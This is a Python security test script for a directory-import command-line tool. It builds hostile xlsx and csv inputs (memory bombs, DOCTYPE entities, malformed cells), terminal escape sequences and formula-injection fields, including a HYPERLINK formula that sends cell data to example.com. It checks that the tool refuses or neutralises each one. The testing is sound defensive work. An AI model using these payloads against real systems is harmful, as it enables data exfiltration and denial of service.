#!/usr/bin/env python3
"""Crafted inputs through the built program, as an attacker would send them:
each is refused in bounded memory with one plain line, exit 2 and nothing
written; control characters never reach a terminal raw; a csv field that
looks like a formula is written as text and read back as it was.

    hostile_input_test.py --cli PATH --work DIR [--soffice PATH] [--emulator RUNNER] [--windows]
"""
import argparse
import csv
import io
import os
import pty
import re
import shutil
import subprocess
import sys
import zipfile

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
from cli_process_test import FAILURES, Cli, check, shown  # noqa: E402
from xlsx_test import libreoffice  # noqa: E402

GIB = 1 << 30
PLAIN_LINE = re.compile(r"^kesto-cli import: [^\n]+\n$")

CONTENT_TYPES = ('<?xml version="1.0" encoding="UTF-8"?><Types xmlns="http://schemas.openxmlformats.org/package/2006/'
                 'content-types"><Default Extension="xml" ContentType="application/xml"/></Types>')
WORKBOOK = ('<?xml version="1.0" encoding="UTF-8"?><workbook xmlns="http://schemas.openxmlformats.org/spreadsheetml/'
            '2006/main" xmlns:r="http://schemas.openxmlformats.org/officeDocument/2006/relationships"><sheets>'
            '<sheet name="records" sheetId="1" r:id="rId1"/></sheets></workbook>')
RELATIONS = ('<?xml version="1.0" encoding="UTF-8"?><Relationships xmlns="http://schemas.openxmlformats.org/package/'
             '2006/relationships"><Relationship Id="rId1" Type="worksheet" Target="worksheets/sheet1.xml"/>'
             '</Relationships>')
DATE_STYLES = ('<?xml version="1.0"?><styleSheet><cellXfs count="2"><xf numFmtId="0"/><xf numFmtId="14"/></cellXfs>'
               '</styleSheet>')


def workbook(rows_xml, shared=None, styles=None, prolog=""):
    """A valid package around the sheet's rows (and shared strings, styles)."""
    data = io.BytesIO()
    with zipfile.ZipFile(data, "w", zipfile.ZIP_DEFLATED, compresslevel=1) as book:
        book.writestr("[Content_Types].xml", CONTENT_TYPES)
        book.writestr("xl/workbook.xml", WORKBOOK)
        book.writestr("xl/_rels/workbook.xml.rels", RELATIONS)
        book.writestr("xl/worksheets/sheet1.xml",
                      '<?xml version="1.0" encoding="UTF-8"?>' + prolog +
                      '<worksheet xmlns="http://schemas.openxmlformats.org/spreadsheetml/2006/main"><sheetData>' +
                      rows_xml + "</sheetData></worksheet>")
        if shared is not None:
            book.writestr("xl/sharedStrings.xml", '<?xml version="1.0" encoding="UTF-8"?><sst>' +
                          "".join(f"<si><t>{text}</t></si>" for text in shared) + "</sst>")
        if styles is not None:
            book.writestr("xl/styles.xml", styles)
    return data.getvalue()


HEADER = '<row r="1"><c r="A1" t="inlineStr"><is><t>index</t></is></c><c r="B1" t="inlineStr"><is><t>name</t></is></c></row>'


def cell_rows(cell, count, first=2):
    return "".join(f'<row r="{r}">' + cell.format(r=r) + "</row>" for r in range(first, first + count))


def crafted_workbooks():
    """(label, bytes, what the refusal says)."""
    yield ("a header cell at XFD, then row 1048576",
           workbook('<row r="1"><c r="A1" t="inlineStr"><is><t>index</t></is></c><c r="XFD1" t="inlineStr"><is><t>x'
                    '</t></is></c></row><row r="1048576"><c r="A1048576"><v>1</v></c></row>'), "лишний столбец")
    yield ("100,000 rows, each with a cell at XFD",
           workbook(HEADER + cell_rows('<c r="XFD{r}"><v>1</v></c>', 100000)), "лишний столбец")
    yield ("a row past the directory's rows", workbook(HEADER + '<row r="40000"><c r="A40000"><v>1</v></c></row>'),
           "лишняя строка")
    yield ("17.5 M empty cells in one row: a part over its limit",
           workbook(HEADER + '<row r="2">' + "<c/>" * 17_500_000 + "</row>"), "больше 64 МиБ")
    yield ("15 M empty cells: a tree over its memory",
           workbook(HEADER + '<row r="2">' + "<c/>" * 15_000_000 + "</row>"), "требует больше 256 МиБ")
    yield ("a shared string used by every row", workbook(HEADER + cell_rows('<c r="B{r}" t="s"><v>0</v></c>', 28000),
                                                         shared=["Я" * 100_000]), "длиннее, чем бывает")
    yield ("a document type", workbook(HEADER, prolog='<!DOCTYPE worksheet [<!ENTITY j "x">]>'), "<!DOCTYPE>")
    yield ("an entity no workbook defines", workbook(HEADER + '<row r="2"><c r="B2" t="s"><v>0</v></c></row>',
                                                     shared=["&j;"]), "неизвестную сущность «&j;»")
    for value in ("999", "-1", "abc", ""):
        yield (f"a shared string numbered «{value}»",
               workbook(HEADER + f'<row r="2"><c r="B2" t="s"><v>{value}</v></c></row>', shared=["x"]),
               "не номер строки из xl/sharedStrings.xml")
    yield ("a formula without its value", workbook(HEADER + '<row r="2"><c r="B2"><f>1+1</f></c></row>'),
           "формула без вычисленного значения")
    for value in ("1e308", "-1e18", "NaN", "inf"):
        yield (f"a date cell holding {value}",
               workbook(HEADER + f'<row r="2"><c r="A2"><v>0</v></c><c r="B2" s="1"><v>{value}</v></c></row>',
                        styles=DATE_STYLES), "")


def peak_run(cli, args, stdin=None, limit_memory=False):
    """Exit code, stdout, stderr and the peak resident memory in bytes of one run."""
    import resource
    import tempfile

    def limited():
        if limit_memory:
            resource.setrlimit(resource.RLIMIT_AS, (GIB, GIB))

    with tempfile.TemporaryFile() as out, tempfile.TemporaryFile() as err:
        process = subprocess.Popen(cli.emulator + [cli.exe] + args, cwd=cli.work, env=cli.env(None), stdin=stdin,
                                   stdout=out, stderr=err, preexec_fn=limited)
        _, status, usage = os.wait4(process.pid, 0)
        process.returncode = os.waitstatus_to_exitcode(status)
        out.seek(0)
        err.seek(0)
        return process.returncode, out.read(), err.read(), usage.ru_maxrss * 1024


def refused_in_bounded_memory(cli, label, args, says, stdin=None, table=None):
    shutil.rmtree(cli.path("out"), ignore_errors=True)
    code, out, err, peak = peak_run(cli, args, stdin, cli.limit_memory)
    text = err.decode("utf-8", "replace")
    check(code == 2 and out == b"" and PLAIN_LINE.match(text) and (not says or says in text) and
          "bad_alloc" not in text and "runtime error" not in text and not os.path.exists(cli.path("out")),
          label, f"exit {code}, stdout {shown(out[:100])}, stderr {shown(err[:400])}")
    if table is not None:
        table.append((label, peak))


def hostile_tables(cli):
    """Every crafted table refused as it is met."""
    peaks = []
    for label, data, says in crafted_workbooks():
        with open(cli.path("crafted.xlsx"), "wb") as f:
            f.write(data)
        del data
        if says:
            refused_in_bounded_memory(cli, label, ["import", "--records", "crafted.xlsx", "--streets", "streets.csv",
                                                   "--out", "out"], says, table=peaks)
        else:  # numbers no date has: shown as numbers, then refused as a record, without undefined behaviour
            code, out, err, _ = peak_run(cli, ["import", "--records", "crafted.xlsx", "--streets", "streets.csv",
                                               "--out", "out"])
            check(code == 2 and "runtime error" not in err.decode("utf-8", "replace") and
                  PLAIN_LINE.match(err.decode("utf-8", "replace")), label, f"exit {code}, {shown(err[:300])}")
    with open(cli.path("commas.csv"), "wb") as f:
        f.write(b"," * (100 << 20))
    refused_in_bounded_memory(cli, "a csv of 100 MB of commas", ["import", "--records", "commas.csv", "--streets",
                                                                  "streets.csv", "--out", "out"], "больше 64 МиБ",
                              table=peaks)
    with open(cli.path("wide.csv"), "wb") as f:
        f.write(b"index,name\n" + b"," * 1_000_000 + b"\n")
    refused_in_bounded_memory(cli, "a line of a million fields", ["import", "--records", "wide.csv", "--streets",
                                                                   "streets.csv", "--out", "out"], "полей в строке",
                              table=peaks)
    with open(cli.path("lines.csv"), "wb") as f:
        f.write(b"index,name\n" + b"\n" * (60 << 20))
    refused_in_bounded_memory(cli, "60 M empty lines", ["import", "--records", "lines.csv", "--streets", "streets.csv",
                                                         "--out", "out"], "строк больше", table=peaks)
    with open(cli.path("sparse.csv"), "wb") as f:
        f.truncate(3 << 30)
    for label, path in (("/dev/zero", "/dev/zero"), ("/dev/urandom", "/dev/urandom"), ("a 3 GB sparse file", "sparse.csv")):
        refused_in_bounded_memory(cli, label, ["import", "--records", path, "--streets", "streets.csv", "--out", "out"],
                                  "больше 64 МиБ", table=peaks)
    os.remove(cli.path("sparse.csv"))
    yes = subprocess.Popen(["yes", "0,Иванов Иван"], stdout=subprocess.PIPE)
    refused_in_bounded_memory(cli, "yes | import --records -", ["import", "--records", "-", "--streets", "streets.csv",
                                                                "--out", "out"], "больше 64 МиБ", stdin=yes.stdout,
                              table=peaks)
    yes.kill()
    yes.wait()
    for name in ("commas.csv", "wide.csv", "lines.csv", "crafted.xlsx"):
        os.remove(cli.path(name))
    print("peak resident memory of each refused input (MiB):")
    for label, peak in peaks:
        print(f"  {label}: {peak >> 20}")
        check(peak < GIB, f"{label} / memory", f"peak {peak >> 20} MiB")


def long_street_names(cli):
    """91 street names of 65533 letters each: a dump held whole before it is written stays bounded."""
    import struct
    os.makedirs(cli.path("long"), exist_ok=True)
    shutil.copy(cli.path("A", "test.TTT"), cli.path("long", "test.TTT"))
    name = "Я".encode("cp1251") * 65533
    with open(cli.path("long", "UUUU.str"), "wb") as f:
        f.write(b"".join(b"\xff" + struct.pack("<H", len(name)) + name for _ in range(91)))
    for what in ("xlsx", "csv"):
        target = cli.path(f"long.{what}")
        code, out, err, peak = peak_run(cli, ["dump", "--data", "long", "--format", what, "--out", target],
                                        limit_memory=cli.limit_memory)
        text = err.decode("utf-8", "replace")
        check(code == 2 and "больше 64 МиБ" in text and not os.path.exists(target) and peak < GIB,
              f"long street names / dump --format {what} --out", f"exit {code}, {peak >> 20} MiB, {shown(err[:300])}")
        print(f"  long street names, dump --format {what} --out: {peak >> 20} MiB")


def csv_rows(data):
    return list(csv.reader(io.StringIO(data.decode("utf-8-sig"), newline="")))


def csv_bytes(rows):
    text = io.StringIO(newline="")
    csv.writer(text, lineterminator="\r\n").writerows(rows)
    return text.getvalue().encode("utf-8")


def mixed_encoding(cli, records):
    """A UTF-8 file with one Windows-1251 byte is refused where the byte is, not read as Windows-1251."""
    lines = records.split(b"\r\n")
    lines[0] += b",note"
    for i in range(1, len(lines)):
        if lines[i]:
            lines[i] += b","
    lines[5] += b"\xe9"
    with open(cli.path("mixed.csv"), "wb") as f:
        f.write(b"\r\n".join(lines))
    code, out, err, _ = peak_run(cli, ["import", "--records", "mixed.csv", "--streets", "streets.csv", "--out", "out"])
    text = err.decode("utf-8", "replace")
    check(code == 2 and re.search(r"mixed\.csv, строка 6, знак \d+: байт 0xE9 не из UTF-8", text) and
          not os.path.exists(cli.path("out")), "a stray Windows-1251 byte", f"exit {code}, {shown(err)}")


def planted_directory(cli, records, streets):
    """A directory whose texts hold terminal controls and formulas, imported from csv."""
    rows = csv_rows(records)
    header = rows[0]
    name, phone = header.index("name"), header.index("phone")
    rows[1][name] = "Злой \x1b[2J\x1b]0;title\x07Иван"
    rows[2][name] = '=HYPERLINK("http://example.com/?"&C3,"Иванов")'
    rows[3][name] = "@SUM(1+1)"
    rows[4][name] = "'уже с апострофом"
    rows[5][name] = "-минус"
    if "address" in header:
        for i in range(1, 6):
            rows[i][header.index("address")] = ""
    with open(cli.path("planted.csv"), "wb") as f:
        f.write(csv_bytes(rows))
    shutil.rmtree(cli.path("planted"), ignore_errors=True)
    code, _, err, _ = peak_run(cli, ["import", "--records", "planted.csv", "--streets", "streets.csv", "--out",
                                     "planted"])
    check(code == 0, "planted directory", shown(err))
    return rows


def run_in_terminal(cli, args):
    """What a terminal receives from one run."""
    leader, follower = pty.openpty()
    process = subprocess.Popen(cli.emulator + [cli.exe] + args, cwd=cli.work, env=cli.env(None), stdout=follower,
                               stderr=follower)
    os.close(follower)
    received = b""
    while True:
        try:
            chunk = os.read(leader, 65536)
        except OSError:
            break
        if not chunk:
            break
        received += chunk
    process.wait()
    os.close(leader)
    return received


def controls_never_reach_a_terminal(cli):
    for args in (["search", "--data", "planted", "--name", "Злой"], ["find", "--data", "planted", "Злой Иван"],
                 ["dump", "--data", "planted"], ["search", "--data", "planted", "--name", "Злой", "--format", "csv"],
                 ["search", "--data", "planted", "--name", "Злой", "--format", "vcard"]):
        seen = run_in_terminal(cli, args)
        check(b"\x1b" not in seen and b"\x07" not in seen and b"\\x1b[2J" in seen, f"terminal / {' '.join(args)}",
              shown(seen[:300]))
    # tsv and vCard cannot hold them at all; csv and json keep or escape them in a pipe.
    for args, raw in ((["search", "--data", "planted", "--name", "Злой"], False),
                      (["search", "--data", "planted", "--name", "Злой", "--format", "vcard"], False),
                      (["search", "--data", "planted", "--name", "Злой", "--format", "csv"], True)):
        code, out, _, _ = peak_run(cli, args)
        check(code == 0 and (b"\x1b[2J" in out) == raw, f"pipe / {' '.join(args)}", shown(out[:300]))
    # A message that quotes a cell.
    with open(cli.path("planted.csv"), "rb") as f:
        rows = csv_rows(f.read())
    rows[1][rows[0].index("apartment")] = "\x1b[31mкрасный"
    with open(cli.path("bad.csv"), "wb") as f:
        f.write(csv_bytes(rows))
    seen = run_in_terminal(cli, ["import", "--records", "bad.csv", "--streets", "streets.csv", "--out", "out"])
    check(b"\x1b" not in seen and b"\\x1b[31m" in seen, "terminal / a message quoting a cell", shown(seen[:300]))


def formulas_stay_text(cli, rows, soffice):
    """The csv writes formula-like fields after an apostrophe; import gives them back byte for byte."""
    code, dumped, err, _ = peak_run(cli, ["dump", "--data", "planted", "--format", "csv"])
    check(code == 0, "formulas / dump", shown(err))
    for line in dumped.split(b"\r\n"):
        for field in next(csv.reader([line.decode("utf-8-sig")])) if line else []:
            check(not field or field[0] not in "=+-@\t\r" and not field.startswith("'") or
                  field.startswith("'") and len(field) > 1 and field[1] in "=+-@\t\r'",
                  "formulas / dump", f"a field that a spreadsheet would run: {field[:60]!r}")
    with open(cli.path("dumped.csv"), "wb") as f:
        f.write(dumped)
    shutil.rmtree(cli.path("again"), ignore_errors=True)
    code, _, err, _ = peak_run(cli, ["import", "--records", "dumped.csv", "--streets", "streets.csv", "--out", "again"])
    check(code == 0 and cli.run(["dump", "--data", "again"])[1] == cli.run(["dump", "--data", "planted"])[1],
          "formulas / round trip", shown(err))
    if shutil.which(soffice) is None:
        check(False, "formulas / LibreOffice", f"{soffice} is missing: scripts/setup installs libreoffice-calc-nogui")
        return
    os.makedirs(cli.path("lo"), exist_ok=True)
    book = libreoffice(soffice, cli.work, cli.path("dumped.csv"), "xlsx", cli.path("lo"), "--infilter=CSV:44,34,76")
    if os.path.exists(book):
        with zipfile.ZipFile(book) as archive:
            sheet = archive.read("xl/worksheets/sheet1.xml").decode()
        check("<f>" not in sheet and "<f " not in sheet, "formulas / LibreOffice",
              "LibreOffice made a formula of a field")


def main():
    parser = argparse.ArgumentParser()
    parser.add_argument("--cli", required=True)
    parser.add_argument("--emulator", default="")
    parser.add_argument("--work", required=True)
    parser.add_argument("--soffice", default="soffice")
    parser.add_argument("--windows", action="store_true")
    args = parser.parse_args()
    shutil.rmtree(args.work, ignore_errors=True)
    os.makedirs(args.work)
    cli = Cli(os.path.abspath(args.cli), args.emulator.split(), args.work, args.windows)
    # A sanitized build cannot start within an address-space limit: its memory is measured instead.
    cli.limit_memory = peak_run(cli, ["--version"], limit_memory=True)[0] == 0
    print(f"address space limited to 1 GiB: {cli.limit_memory}")
    code, _, err = cli.run(["sample", "--out", "A"])
    check(code == 0, "setup", shown(err))
    records = cli.run(["dump", "--data", "A", "--format", "csv"])[1]
    with open(cli.path("streets.csv"), "wb") as f:
        f.write(cli.run(["dump", "--data", "A", "--format", "csv", "--streets"])[1])
    hostile_tables(cli)
    long_street_names(cli)
    mixed_encoding(cli, records)
    rows = planted_directory(cli, records, None)
    controls_never_reach_a_terminal(cli)
    formulas_stay_text(cli, rows, args.soffice)
    if FAILURES:
        print(f"{len(FAILURES)} failures", file=sys.stderr)
        return 1
    print("all cases passed")
    return 0


if __name__ == "__main__":
    sys.exit(main())
